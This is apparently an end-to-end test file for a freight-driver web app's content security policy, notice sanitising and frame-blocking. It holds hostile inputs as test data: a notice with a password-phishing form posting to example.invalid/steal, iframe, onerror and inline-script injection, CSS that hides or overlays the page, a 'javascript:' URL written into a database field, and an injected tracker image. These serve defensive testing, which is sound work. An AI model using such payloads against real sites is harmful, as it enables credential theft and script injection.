import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';

import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { App, DEMO_DRIVER, startApp, startBed, type SimBed } from './app_driver';
import { APP_DIR, ROOT } from './harness';

/*
 * The built page's content security policy across a journey of the demo driver — statement, an
 * agreement, sign-in, an order taken through a hostile security notice, a waybill with a ticket
 * photographed and shown, a ticket address that is not a picture's, messages, the profile — finds
 * no violation; and it does block what it should, so the listener is not deaf.
 */

/** A notice that would ask for a password, frame and fetch foreign pages and run script, were it rendered as sent. */
const HOSTILE_NOTICE =
  '<h3>司机承运安全须知</h3>' +
  '<form action="https://example.invalid/steal"><input name="pw" placeholder="请输入密码"><button>确认</button></form>' +
  '<iframe src="https://example.invalid/frame"></iframe><img src="https://example.invalid/x.png">' +
  '<img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>' +
  '<p>请仔细阅读以下内容</p><table><tr><th>项目</th><td>说明</td></tr></table>';
/*
 * Styles that would hide the app, "我已阅知" included, or lay a page over it. Parsing the notice to
 * sanitise it makes Chromium report its inline styles (the parsed copy is inert; nothing of it
 * applies), so this notice has a test of its own below.
 */
const HIDING_NOTICE =
  '<style>body *{visibility:hidden}</style><h3>司机承运安全须知</h3>' +
  '<p style="position:fixed;inset:0;background:#fff;z-index:9999">请仔细阅读以下内容</p>';

let bed: SimBed;
let app: App;

/** Every violation the page reported, as "directive blocked-address". */
const violations = () => app.page.evaluate(() => (window as unknown as { __csp: string[] }).__csp);

beforeAll(async () => {
  bed = await startBed();
  app = await startApp(bed, {
    async beforeOpen(context) {
      await context.addInitScript(() => {
        const w = window as unknown as { __csp: string[] };
        w.__csp = [];
        document.addEventListener('securitypolicyviolation', (e) =>
          w.__csp.push(`${e.effectiveDirective} ${e.blockedURI}`),
        );
      });
    },
  });
});
afterAll(async () => {
  await app?.close();
  await bed?.close();
});

describe('the content security policy', () => {
  it('stands first in the built page, with the hashes of its inline scripts (polyfill loader, start-up)', () => {
    const html = readFileSync(join(APP_DIR, 'index.html'), 'utf8');
    const head = html.slice(html.indexOf('<head>') + '<head>'.length).trimStart();
    expect(head.startsWith('<meta http-equiv="Content-Security-Policy"')).toBe(true);
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((m) => m[1]);
    expect(inline).toHaveLength(2);
    const hashes = inline.map(
      (text) => `&#39;sha256-${createHash('sha256').update(text).digest('base64')}&#39;`,
    );
    expect(html).toContain(`script-src &#39;self&#39; ${hashes.join(' ')};`);
    expect(readFileSync(join(ROOT, 'index.html'), 'utf8')).not.toContain('Content-Security-Policy');
  });

  it('signs in through the statement, an agreement and the SMS code with nothing refused', async () => {
    await app.agree();
    await app.top.getByRole('button', { name: '《APP用户协议》' }).click();
    await app.page
      .frameLocator('iframe[title="协议内容"]')
      .getByRole('heading', { name: 'APP用户协议' })
      .waitFor();
    await app.back();
    await app.see('欢迎使用Drayvo');
    await app.requestCode(DEMO_DRIVER);
    await app.typeCode(await bed.sim.smsCode(DEMO_DRIVER));
    await app.homeFrame();
    await app.declineOffer();
    await app.page.getByTestId('order-item').first().waitFor();
    expect(await violations()).toEqual([]);
  });

  it('takes an order through the security notice', async () => {
    await app.page.getByTestId('order-item').filter({ hasText: '焦炭' }).first().click();
    await app.tap('我要承运');
    const notice = app.page.getByRole('dialog', { name: '安全须知' });
    await notice.getByText('司机承运安全须知').waitFor();
    await notice.getByText('我已阅知').click();
    await notice.waitFor({ state: 'detached' });
    await app.tap('我要承运');
    await app.see('订单编号：');
    expect(await violations()).toEqual([]);
  });

  it('photographs the weighbridge ticket and shows it from the server; a ticket address that is no picture’s shows none', async () => {
    const action = app.top.getByTestId('shipping-action');
    await app.tap('已到达装货现场');
    await action.filter({ hasText: /^已装完货$/ }).waitFor();
    await app.tap('已装完货');
    const dialog = app.page.getByRole('dialog', { name: '提示' }).filter({ hasText: '请上传榜单' });
    await dialog.getByRole('button', { name: '确定' }).click();
    await app.top.getByRole('heading', { name: '实际装货' }).waitFor();
    await app.top.getByPlaceholder('请输入榜单吨位').fill('31.2');
    await app.photograph('榜单照片', join(ROOT, 'e2e', 'fixtures', 'shipping', 'load-ticket.jpg'));
    // The preview of the photo just taken is a blob: address.
    expect(await app.top.getByRole('img', { name: '榜单照片' }).getAttribute('src')).toMatch(/^blob:/);
    await app.tap('装货完成');
    const confirm = app.page
      .getByRole('dialog', { name: '提示' })
      .filter({ hasText: '请联系发货人完成榜单确认' });
    await confirm.getByRole('button', { name: '确定' }).click();
    const ticket = app.top.getByRole('img', { name: '装货榜单照片' });
    await expect
      .poll(() => ticket.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0))
      .toBe(true);
    expect(await ticket.getAttribute('src')).toMatch(/\/uploads\/[0-9a-f]{32}\.jpg$/);
    await ticket.scrollIntoViewIfNeeded();
    await app.snap('csp-waybill-ticket');

    // The same waybill, its ticket address turned into script: the frame says it has no picture.
    const { repos } = bed.server.sim;
    const uuid = await bed.sim.driverUuid(DEMO_DRIVER);
    const mine = repos.shippings.all().filter((s) => s.driver_uuid === uuid && s.global_status === 20);
    expect(mine).toHaveLength(1);
    repos.db
      .prepare('UPDATE shippings SET load_pic = ? WHERE shipping_no = ?')
      .run('javascript:window.__hit=1', mine[0].shipping_no);
    await app.back();
    await app.homeFrame();
    await app.openTab('订单');
    await app.top.getByTestId('shipping-tab-20,30').getByTestId('shipping-item').first().waitFor();
    const card = app.top
      .getByTestId('shipping-tab-20,30')
      .getByTestId('shipping-item')
      .filter({ hasText: '待确认' })
      .first();
    await card.click();
    await app.top.getByText('装货吨位：').waitFor();
    await app.top.getByText('暂无图片').scrollIntoViewIfNeeded();
    await app.snap('csp-waybill-no-picture');
    expect(await app.top.getByRole('img', { name: '装货榜单照片' }).count()).toBe(0);
    expect(await app.page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
    await app.back();
    expect(await violations()).toEqual([]);
  });

  it('reads a message and opens the profile with nothing refused, and nothing reported by the app', async () => {
    await app.homeFrame();
    await app.openTab('找货');
    await app.top.getByRole('button', { name: '消息' }).first().click();
    await app.page.getByTestId('msg-item').first().click();
    await app.see('消息回复');
    await app.back();
    await app.back();
    await app.openTab('我的');
    await app.page.getByTestId('mine-header').getByText(DEMO_DRIVER).waitFor();
    expect(await violations()).toEqual([]);
    expect(app.appErrors).toEqual([]);
  });

  /** Opens a fresh order detail with `html` as the notice and brings the notice up. */
  async function openNotice(html: string) {
    bed.server.sim.repos.orders.setNotice('security', html);
    await app.openTab('找货');
    await app.page.getByTestId('order-item').filter({ hasText: '焦炭' }).first().click();
    await app.tap('我要承运');
    const notice = app.page.getByRole('dialog', { name: '安全须知' });
    await notice.getByText('司机承运安全须知').waitFor();
    return notice;
  }

  /** "我已阅知" shows, nothing lies over its centre, and it closes the notice. */
  async function tickReachable(notice: ReturnType<typeof app.page.getByRole>): Promise<void> {
    const tick = notice.getByText('我已阅知');
    expect(await tick.evaluate((el) => getComputedStyle(el).visibility)).toBe('visible');
    const box = (await tick.boundingBox())!;
    expect(box.y + box.height).toBeLessThanOrEqual(app.page.viewportSize()!.height);
    const onTop = await app.page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('.qv-od-notice__actions') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(onTop).toBe(true);
    await tick.click();
    await notice.waitFor({ state: 'detached' });
  }

  /*
   * Parsing a notice to sanitise it makes Chromium report its inline handlers and styles (the
   * parsed copy is inert: nothing of it runs or applies). Those reports name no address; anything
   * that tried to load or run would.
   */
  const PARSE_REPORTS = new Set(['script-src-attr inline', 'style-src-attr inline', 'style-src-elem inline']);

  it.each([
    [
      'asks for a password, frames and fetches foreign pages and runs script',
      HOSTILE_NOTICE,
      'form, input, button, iframe, img, script',
    ],
    ['would hide the app or lay a page over 我已阅知', HIDING_NOTICE, 'style, [style]'],
  ])('a notice that %s is shown as formatting only, 我已阅知 in view', async (_case, html, dropped) => {
    const before = (await violations()).length;
    const notice = await openNotice(html);
    const content = notice.getByTestId('security-notice');
    await content.getByText('请仔细阅读以下内容').waitFor();
    expect(await content.locator(dropped).count()).toBe(0);
    await app.snap(`csp-notice-${dropped.startsWith('style') ? 'styles' : 'elements'}`);
    await tickReachable(notice);
    expect(await app.page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
    expect((await violations()).slice(before).filter((v) => !PARSE_REPORTS.has(v))).toEqual([]);
    await app.back();
  });

  it('does refuse a foreign picture and an injected inline script, and reports both', async () => {
    await app.page.evaluate(() => {
      const img = document.createElement('img');
      img.src = 'https://example.invalid/tracker.png';
      document.body.appendChild(img);
      const script = document.createElement('script');
      script.textContent = 'window.__hit = 2';
      document.body.appendChild(script);
    });
    await expect
      .poll(violations)
      .toEqual(
        expect.arrayContaining(['img-src https://example.invalid/tracker.png', 'script-src-elem inline']),
      );
    expect(await app.page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
  });
});

describe('framing', () => {
  it('the app refuses to show inside another site’s frame; an agreement page, framable, shows', async () => {
    // Another site: another port of this machine, so the browser treats both as the same network.
    const site = createServer((req, res) => {
      const src = new URL(req.url ?? '/', 'http://x').searchParams.get('src') ?? '';
      res.setHeader('content-type', 'text/html; charset=utf-8');
      res.end(`<!doctype html><title>another site</title><iframe id="app" src="${src}"></iframe>`);
    });
    await new Promise<void>((ok) => site.listen(0, '127.0.0.1', ok));
    const siteUrl = `http://127.0.0.1:${(site.address() as AddressInfo).port}/`;
    const context = await bed.browser.newContext();
    const page = await context.newPage();
    const consoleLines: string[] = [];
    page.on('console', (msg) => consoleLines.push(msg.text()));
    try {
      const answered = page.waitForResponse(`${bed.url}/`);
      await page.goto(`${siteUrl}?src=${encodeURIComponent(`${bed.url}/`)}`);
      const reply = await answered;
      expect(reply.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
      expect(reply.headers()['x-frame-options']).toBe('DENY');
      await expect.poll(() => consoleLines.some((l) => l.includes("frame-ancestors 'none'"))).toBe(true);
      const framed = page.frames().find((f) => f !== page.mainFrame())!;
      expect(await framed.locator('#root').count()).toBe(0);

      // The same frame with a page that may be framed shows it, so the check above can fail.
      await page.goto(`${siteUrl}?src=${encodeURIComponent(`${bed.url}/xieyi/user`)}`);
      await page.frameLocator('#app').getByRole('heading', { name: 'APP用户协议' }).waitFor();
    } finally {
      await context.close();
      await new Promise((ok) => site.close(ok));
    }
  });
});
